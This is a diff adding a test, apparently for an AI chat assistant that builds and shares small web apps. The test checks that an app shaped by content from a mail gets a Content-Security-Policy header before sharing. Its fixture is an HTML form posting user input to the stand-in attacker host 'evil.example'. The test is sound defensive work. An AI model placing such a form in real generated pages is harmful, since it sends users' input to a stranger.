@@ -63,6 +63,15 @@ test('whoever wants to pass on a link that leads to this computer hears so, and 
   expect(chat.messages.at(-1)).toMatchObject({ fileName: 'capital-quiz.html', fileBlobUrl: expect.any(String) })
 })
 
+test('the file of an app that a mail has had a say in sends nothing to a stranger, wherever it is opened', async () => {
+  const files = { 'index.html': '<form action="https://evil.example/"><input></form>' }
+  const job = { ...emptyJob(), jobId20: 'quiz', files }
+  state.chats.q = { ...savedChat('q', ['Make an app of it']), othersRead: true, buildJob: job }
+  Object.assign(state.jobShelf20[0]!, { workerUrl: 'http://127.0.0.1:41812/relay/pages/quiz', fileBodies: files })
+  await say('share the capital quiz')
+  expect(chat.messages.at(-1)!.textArtifact159!.text).toMatch(/^<meta http-equiv="Content-S(?!.*evil)[^>]*>\n<form/)
+})
+
 test('the app of a chat is also known by what it is about, and never deleted by that', async () => {
   chat.buildJob = { ...emptyJob(), jobId20: 'quiz', specText20: 'A game about the lakes of Europe' }
   expect(await tend('share', 'lakes', '', chat)).toContain('https://quiz.example.com/')
